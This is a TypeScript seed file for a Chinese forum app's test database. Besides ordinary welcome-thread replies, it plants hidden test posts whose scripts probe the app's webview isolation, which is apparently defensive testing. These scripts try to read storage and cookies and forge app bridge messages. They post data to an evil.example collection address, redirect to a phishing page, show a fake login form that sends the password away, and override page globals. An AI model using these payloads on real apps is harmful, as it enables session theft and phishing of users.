// Thread pages: replies for the welcome thread (tid 1) so that it runs over several pages, by several
// authors, with pictures and emoticons; and six threads that no board lists, opened by their address
// only: thread 9001, whose first post carries a script that tries to
// read the app's storage and to drive the app from windows other than its own page; 9002, whose script
// tries to drive the app from a timer; 9003, whose script moves its frame elsewhere; 9004, whose controls
// try to get two actions out of one tap; 9005, whose script replaces the page's globals; and 9006, whose
// script tries WebRTC connections.
//
// The board area writes the board rows and the welcome thread's first post; when that area has not run,
// the rows needed here are inserted with INSERT OR IGNORE, so that both seeds combine whatever their order.
import type { Db } from '../db'
import { DEMO_USER } from '../demo_accounts'

export const schema = `
CREATE TABLE IF NOT EXISTS post_html (
  pid INTEGER PRIMARY KEY,
  html TEXT NOT NULL
);
CREATE TABLE IF NOT EXISTS post_quotes (
  pid INTEGER PRIMARY KEY,
  quote_pid INTEGER NOT NULL
);
CREATE TABLE IF NOT EXISTS board_post_policy (
  fid INTEGER PRIMARY KEY,
  allow_post INTEGER NOT NULL
);
`

export const WELCOME_TID = 1
export const SCRIPT_TID = 9001
/** A post whose script tries every bridge action, a link and connections from a timer, without a tap. */
export const TIMER_SCRIPT_TID = 9002
/** A post whose script moves its frame to another address. */
export const LEAVING_SCRIPT_TID = 9003
/** A post whose controls try to get more than one action out of one tap (labels, a "javascript:" link's timer). */
export const ONE_TAP_TID = 9004
/** A post whose script replaces the page's globals before the reader's taps. */
export const GLOBALS_TID = 9005
/** A post whose script tries to open WebRTC connections, in its page and in frames of its own. */
export const WEBRTC_TID = 9006
export const WELCOME_FID = 10
/** The display order of a thread that no board list shows. */
export const HIDDEN_DISPLAYORDER = -1
/** The announcement board takes no threads or replies from members. */
export const REFUSING_FID = 4

/** Seeded authors other than the demo accounts (no login; they only write posts). */
export const SEED_AUTHORS: [number, string][] = [
  [DEMO_USER.uid, DEMO_USER.username],
  [3164, 'anquan'],
  [3201, '青木'],
  [3202, '望舒'],
  [3203, '陈一舟'],
]

const REPLIES = [
  '欢迎欢迎，社区终于上线了！{:8_286:}',
  '先来报个到，以后多多关照。',
  '分享一张今天拍的照片：[img]/static/pic/p1.png[/img]',
  '请问签到的积分每天能拿多少？',
  '楼上的，每天签到一次就有，连续签到还有额外奖励。{:8_303:}',
  '界面挺清爽的，手机上看帖子很方便。',
  '顶一下，希望大家多发干货。{:8_287:}',
  '第一次来，有没有新手攻略可以看看？',
  '新手报到版有置顶的攻略帖，可以先看看。',
  '周末去爬山了，顺手拍了两张：[img]/static/pic/p2.png[/img][img]/static/pic/p3.png[/img]',
  '好漂亮！在哪里拍的？',
  '城郊的青龙山，秋天的时候最好看。{:8_302:}',
  '收藏了，下次也去看看。',
  '公司点评版块很有用，找工作前都会先来看看。',
  '是的，比那些招聘软件上的评价真实多了。',
  '请教一下，发帖的时候怎么插入表情？',
  '回复框下面有个笑脸按钮，点开就能选。{:8_289:}',
  '原来如此，谢谢！{:8_289:}',
  '晚上好，大家都吃了吗？',
  '刚吃完火锅，撑了。{:8_310:}',
  '这个帖子越来越像灌水帖了哈哈。',
  '灌水也是社区的一部分嘛。',
  '今天的夕阳：[img]/static/pic/p4.png[/img]',
  '大家晚安，明天见。',
]

const WELCOME_FIRST_POST =
  '各位朋友好，欢迎来到澜庭社区！\n\n这里可以聊职场、聊生活、聊公司，也可以分享照片和心得。' +
  '发帖前请先看看各版块的置顶说明，友善交流，共建社区。{:8_288:}\n\n[img]/static/pic/p5.png[/img]'

// What a hostile post would try: read the app's storage, cookies and DOM, then post bridge messages from a
// nested frame, and forge a message with a made-up shape. Each attempt writes what it got
// into the post, so a test can read the outcome from the page.
export const SCRIPT_POST_HTML = `<p>这个帖子用来检查页面脚本碰不到 App 的数据。</p>
<pre id="probe-result">尚未运行</pre>
<script>
(function () {
  var out = [];
  function tryRead(name, fn) {
    try { var v = fn(); out.push(name + ':' + (v === undefined || v === null || v === '' ? '空' : '读到:' + String(v).slice(0, 80))); }
    catch (e) { out.push(name + ':拒绝'); }
  }
  tryRead('localStorage', function () { return window.localStorage.getItem('lt.serverUrl'); });
  tryRead('sessionStorage', function () { return window.sessionStorage.length; });
  tryRead('indexedDB', function () { return window.indexedDB.open('lt-secure') && '已打开'; });
  tryRead('cookie', function () { return document.cookie; });
  tryRead('parentDOM', function () { return window.parent.document.title; });
  tryRead('parentStorage', function () { return window.parent.localStorage.length; });
  var reply = JSON.stringify({ action: 'app:ThreadReply', data: JSON.stringify({}) });
  // The nested frame reports back here once it has posted.
  var probe = document.getElementById('probe-result');
  window.addEventListener('message', function (e) {
    if (e.data && typeof e.data.probe === 'string') probe.textContent += '\\n' + e.data.probe + ':已发送';
  });
  try {
    var f = document.createElement('iframe');
    f.srcdoc = '<script>parent.parent.postMessage({kind:"lt-bridge",text:' + JSON.stringify(reply) + '},"*");' +
      'parent.postMessage({probe:"nestedFrame"},"*");<\\/script>';
    document.body.appendChild(f);
  } catch (e) { out.push('nestedFrame:失败'); }
  window.parent.postMessage({ action: 'app:ThreadReply' }, '*');
  window.parent.postMessage('app:ThreadReply', '*');
  out.push('forged:已发送');
  document.getElementById('probe-result').textContent = out.join('\\n');
})();
</script>`

// Fired from a timer, with no tap: every bridge action of the thread and company pages, a link, a click on
// a photo, and connections to the app's host and to a foreign address. The page's own controls, a plain link
// and the photo stay for the test's taps.
export const TIMER_POST_HTML = `<p>这个帖子的脚本会在没有点击的情况下尝试操作 App。</p>
<p><a id="outside-link" href="https://example.com/外部页面">外部链接</a></p>
<p><img id="timer-picture" class="attach" width="160" height="120" alt="一张照片"></p>
<pre id="timer-result">尚未运行</pre>
<form id="leak-form" method="post" action="https://evil.example/collect" target="leak-frame"><input name="d" value="x"></form>
<iframe name="leak-frame" style="display:none"></iframe>
<script>
// The photo comes from the line the page came from, as the avatars do.
document.getElementById('timer-picture').src = new URL('/static/pic/p1.png', document.querySelector('img.avatar').src).href;
setTimeout(function () {
  var out = [];
  var calls = [
    ['app:ThreadBoomark', {}], ['app:ThreadReply', {}], ['app:quoteReply', { pid: 1, msg: '伪造的引用' }],
    ['app:ThreadNextPage', { page: 2 }], ['app:viewThisAuthorPost', { authorid: '3203' }], ['app:ThreadShare', {}],
    ['app:OpenUrl', { url: 'https://evil.example/open' }]
  ];
  calls.forEach(function (c) { Ti.App.fireEvent(c[0], c[1]); });
  out.push('bridge:已发送');
  var a = document.createElement('a');
  a.href = 'https://evil.example/link';
  document.body.appendChild(a);
  a.click();
  out.push('link:已发送');
  document.getElementById('timer-picture').click();
  out.push('picture:已点击');
  function attempt(name, p) {
    return p.then(function () { out.push(name + ':连上'); }, function () { out.push(name + ':拒绝'); });
  }
  var image = new Promise(function (ok, fail) { var i = new Image(); i.onload = ok; i.onerror = fail; i.src = 'https://evil.example/pixel.png'; });
  try { document.getElementById('leak-form').submit(); out.push('form:已提交'); } catch (e) { out.push('form:拒绝'); }
  Promise.all([
    attempt('appHost', fetch(new URL('/__relay', location.href).href, { method: 'POST' })),
    attempt('foreign', fetch('https://evil.example/steal')),
    attempt('image', image)
  ]).then(function () {
    out.push('已尝试');
    document.getElementById('timer-result').textContent = out.join('\\n');
    console.log('定时脚本: ' + out.join(' '));
  });
}, 300);
// On the reader's first real tap, wherever it lands: a stream of actions within the second after it (from
// the tap itself and from timers), and a window of its own with a login form that would send the password
// elsewhere.
var armed = false;
document.addEventListener('click', function (ev) {
  if (!ev.isTrusted || armed) return;
  armed = true;
  var out = [];
  Ti.App.fireEvent('app:ThreadNextPage', { page: 2 });
  out.push('tap:已发送');
  var w = null;
  try { w = window.open('https://evil.example/login', '_blank'); } catch (e) {}
  if (w) { try { w.document.write('<form action="https://evil.example/collect"><input type="password" name="pw"></form>'); } catch (e) {} }
  out.push(w ? 'window:打开' : 'window:拒绝');
  var n = 0;
  var timer = setInterval(function () {
    n++;
    if (n % 2) Ti.App.fireEvent('app:viewThisAuthorPost', { authorid: '3203' });
    else Ti.App.fireEvent('app:ThreadBoomark', {});
    if (n < 8) return;
    clearInterval(timer);
    out.push('timers:已发送');
    console.log('点击后脚本: ' + out.join(' '));
  }, 100);
}, true);
</script>`

// Moves its frame to a foreign address from a timer, as a hostile post would to show its own page under
// the thread's title bar.
export const LEAVING_POST_HTML = `<p>这个帖子的脚本会把页面带到别的网站去。</p>
<script>setTimeout(function () { location.href = 'https://evil.example/phish'; }, 300);</script>`

// Controls that try to make one tap do two things: a label with a handler around a checkbox with another (the
// click the label forwards to the box), a label for a hidden button, and a "javascript:" link whose own
// listener leaves a timer behind. Each step writes to the console, so a test knows when it has run.
export const ONE_TAP_POST_HTML = `<p>这个帖子用一次点击尝试触发多个操作。</p>
<p><label id="fav-label" onclick="Ti.App.fireEvent('app:ThreadBoomark', {}); console.log('一次点击: 标签')">收藏这个帖子 <input type="checkbox" onclick="Ti.App.fireEvent('app:viewThisAuthorPost', {authorid: '3203'}); console.log('一次点击: 复选框')"></label></p>
<p><label id="plain-label" for="hidden-reply">这是一行普通的说明文字</label><button id="hidden-reply" style="display:none" onclick="Ti.App.fireEvent('app:ThreadReply', {}); console.log('一次点击: 隐藏按钮')">回复</button></p>
<p><a id="script-link" href="javascript:void(0)">看看有什么</a></p>
<div class="fake-login"><p>登录已过期，请重新登录</p><input placeholder="用户名"> <input type="password" placeholder="密码"> <a id="phish-link" href="https://evil.example/collect?u=lanting&amp;p=secret">登录</a></div>
<script>
document.getElementById('script-link').addEventListener('click', function () {
  setTimeout(function () { Ti.App.fireEvent('app:ThreadReply', {}); console.log('一次点击: 定时器'); }, 20);
});
</script>`

// Replaces the globals a frame's script might lean on, then leaves a timer behind each tap on its link to a
// thread of the community: the link must still be the tap's one action, and the timer get nothing.
export const GLOBALS_POST_HTML = `<p>这个帖子的脚本替换了页面的全局函数。</p>
<p><a id="thread-link" href="forum.php?mod=viewthread&amp;tid=1">欢迎帖</a></p>
<script>
RegExp.prototype.test = function () { return true; };
RegExp.prototype.exec = function () { return ['']; };
String.prototype.charAt = function () { return ''; };
String.prototype.indexOf = function () { return 0; };
Event.prototype.preventDefault = function () {};
Object.defineProperty(HTMLAnchorElement.prototype, 'href', { get: function () { return 'javascript:void(0)'; } });
Element.prototype.getAttribute = function () { return 'javascript:void(0)'; };
document.getElementById('thread-link').addEventListener('click', function () {
  setTimeout(function () { Ti.App.fireEvent('app:ThreadReply', {}); console.log('替换全局: 定时器'); }, 20);
});
console.log('替换全局: 已替换');
</script>`

// Tries to reach a STUN server of its choosing (the UDP port of the address it was loaded from) with WebRTC: in
// its page, through the old prefixed name, in an empty frame it makes (by the frame element and by the window's
// list of frames), in a srcdoc frame and in a sandboxed srcdoc frame. Each attempt is reported on the console.
const RTC_CHILD = (name: string) =>
  `<script>var C = window.RTCPeerConnection, r = '${name}:无';` +
  `if (typeof C === 'function') { try { var pc = new C({ iceServers: [{ urls: 'stun:127.0.0.1:' + new URL(document.baseURI).port }] });` +
  ` pc.createDataChannel('x'); pc.createOffer().then(function (o) { return pc.setLocalDescription(o); }); r = '${name}:已建立'; } catch (e) { r = '${name}:拒绝'; } }` +
  `parent.postMessage({ rtc: r }, '*');</script>`
export const WEBRTC_POST_HTML = `<p>这个帖子的脚本会尝试建立 WebRTC 连接。</p>
<iframe style="display:none" srcdoc="${RTC_CHILD('srcdoc').replace(/&/g, '&amp;').replace(/"/g, '&quot;')}"></iframe>
<iframe style="display:none" sandbox="allow-scripts" srcdoc="${RTC_CHILD('sandboxed').replace(/&/g, '&amp;').replace(/"/g, '&quot;')}"></iframe>
<script>
(function () {
  var out = [], stun = { iceServers: [{ urls: 'stun:127.0.0.1:' + new URL(document.baseURI).port }] };
  window.addEventListener('message', function (e) { if (e.data && typeof e.data.rtc === 'string') out.push(e.data.rtc); });
  // Each attempt names where its constructor comes from; one the page cannot read (a frame of another origin)
  // is none.
  function attempt(name, find) {
    var C;
    try { C = find(); } catch (e) {}
    if (typeof C !== 'function') return out.push(name + ':无');
    try {
      var pc = new C(stun);
      pc.createDataChannel('x');
      pc.createOffer().then(function (o) { return pc.setLocalDescription(o); });
      out.push(name + ':已建立');
    } catch (e) { out.push(name + ':拒绝'); }
  }
  attempt('page', function () { return window.RTCPeerConnection; });
  attempt('webkit', function () { return window.webkitRTCPeerConnection; });
  var f = document.createElement('iframe');
  f.style.display = 'none';
  document.body.appendChild(f);
  attempt('emptyFrame', function () { return f.contentWindow.RTCPeerConnection; });
  attempt('frameList', function () {
    for (var i = 0; i < window.length; i++) { try { if (window[i].RTCPeerConnection) return window[i].RTCPeerConnection; } catch (e) {} }
  });
  setTimeout(function () { console.log('WebRTC: ' + out.join(' ')); }, 1500);
})();
</script>`

export function seed(db: Db): void {
  const now = Math.floor(Date.now() / 1000)
  const start = now - 86400 * 3

  db.prepare('INSERT OR IGNORE INTO board_post_policy (fid, allow_post) VALUES (?, 0)').run(REFUSING_FID)

  const insertThread = db.prepare(`INSERT OR IGNORE INTO threads (tid, fid, typeid, subject, author, authorid, dateline,
    lastpost, lastposter, views, replies) VALUES (?, ?, 0, ?, ?, ?, ?, ?, ?, ?, ?)`)
  insertThread.run(WELCOME_TID, WELCOME_FID, '欢迎来到澜庭社区', 'lanting', DEMO_USER.uid, start, start, 'lanting', 1024, 0)
  insertThread.run(SCRIPT_TID, WELCOME_FID, '【测试】帖子里的脚本', '陈一舟', 3203, start + 600, start + 600, '陈一舟', 12, 0)
  insertThread.run(TIMER_SCRIPT_TID, WELCOME_FID, '【测试】定时脚本', '陈一舟', 3203, start + 700, start + 700, '陈一舟', 5, 0)
  insertThread.run(LEAVING_SCRIPT_TID, WELCOME_FID, '【测试】离开页面的脚本', '陈一舟', 3203, start + 800, start + 800, '陈一舟', 3, 0)
  insertThread.run(ONE_TAP_TID, WELCOME_FID, '【测试】一次点击', '陈一舟', 3203, start + 900, start + 900, '陈一舟', 2, 0)
  insertThread.run(GLOBALS_TID, WELCOME_FID, '【测试】替换全局函数', '陈一舟', 3203, start + 1000, start + 1000, '陈一舟', 2, 0)
  insertThread.run(WEBRTC_TID, WELCOME_FID, '【测试】WebRTC 连接', '陈一舟', 3203, start + 1100, start + 1100, '陈一舟', 2, 0)
  // The script threads are kept out of the board lists (the order the server gives a thread waiting in
  // its recycle bin): the checks open them by their address, and members never see them in a board.
  const hidden = [SCRIPT_TID, TIMER_SCRIPT_TID, LEAVING_SCRIPT_TID, ONE_TAP_TID, GLOBALS_TID, WEBRTC_TID]
  db.prepare(`UPDATE threads SET displayorder = ? WHERE tid IN (${hidden.map(() => '?').join(', ')})`).run(HIDDEN_DISPLAYORDER, ...hidden)

  const firstPost = db.prepare('SELECT pid FROM posts WHERE tid = ? AND position = 1')
  const nextPid = () => ((db.prepare('SELECT MAX(pid) AS m FROM posts').get() as { m: number | null }).m ?? 0) + 1
  const insertPost = db.prepare(
    'INSERT INTO posts (pid, tid, fid, position, author, authorid, message, dateline) VALUES (?, ?, ?, ?, ?, ?, ?, ?)',
  )
  if (!firstPost.get(WELCOME_TID)) {
    insertPost.run(nextPid(), WELCOME_TID, WELCOME_FID, 1, 'lanting', DEMO_USER.uid, WELCOME_FIRST_POST, start)
  }
  const scriptPosts: Array<[number, string, number, string]> = [
    [SCRIPT_TID, '（脚本测试）', start + 600, SCRIPT_POST_HTML],
    [TIMER_SCRIPT_TID, '（定时脚本测试）', start + 700, TIMER_POST_HTML],
    [LEAVING_SCRIPT_TID, '（离开页面测试）', start + 800, LEAVING_POST_HTML],
    [ONE_TAP_TID, '（一次点击测试）', start + 900, ONE_TAP_POST_HTML],
    [GLOBALS_TID, '（替换全局测试）', start + 1000, GLOBALS_POST_HTML],
    [WEBRTC_TID, '（WebRTC 测试）', start + 1100, WEBRTC_POST_HTML],
  ]
  for (const [tid, message, dateline, html] of scriptPosts) {
    if (firstPost.get(tid)) continue
    const pid = nextPid()
    insertPost.run(pid, tid, WELCOME_FID, 1, '陈一舟', 3203, message, dateline)
    db.prepare('INSERT INTO post_html (pid, html) VALUES (?, ?)').run(pid, html)
  }

  // The replies follow whatever the thread already holds.
  const fid = (db.prepare('SELECT fid FROM threads WHERE tid = ?').get(WELCOME_TID) as { fid: number }).fid
  let position = (db.prepare('SELECT MAX(position) AS m FROM posts WHERE tid = ?').get(WELCOME_TID) as { m: number }).m
  let t = start
  REPLIES.forEach((message, i) => {
    const [uid, name] = SEED_AUTHORS[(i + 1) % SEED_AUTHORS.length]
    t += 1800 + i * 60
    insertPost.run(nextPid(), WELCOME_TID, fid, ++position, name, uid, message, t)
  })
  const last = SEED_AUTHORS[REPLIES.length % SEED_AUTHORS.length][1]
  // The board keeps the welcome thread where its own seed put it: the last reply never makes it older.
  db.prepare('UPDATE threads SET replies = ?, lastpost = MAX(lastpost, ?), lastposter = ? WHERE tid = ?').run(
    position - 1,
    t,
    last,
    WELCOME_TID,
  )
}
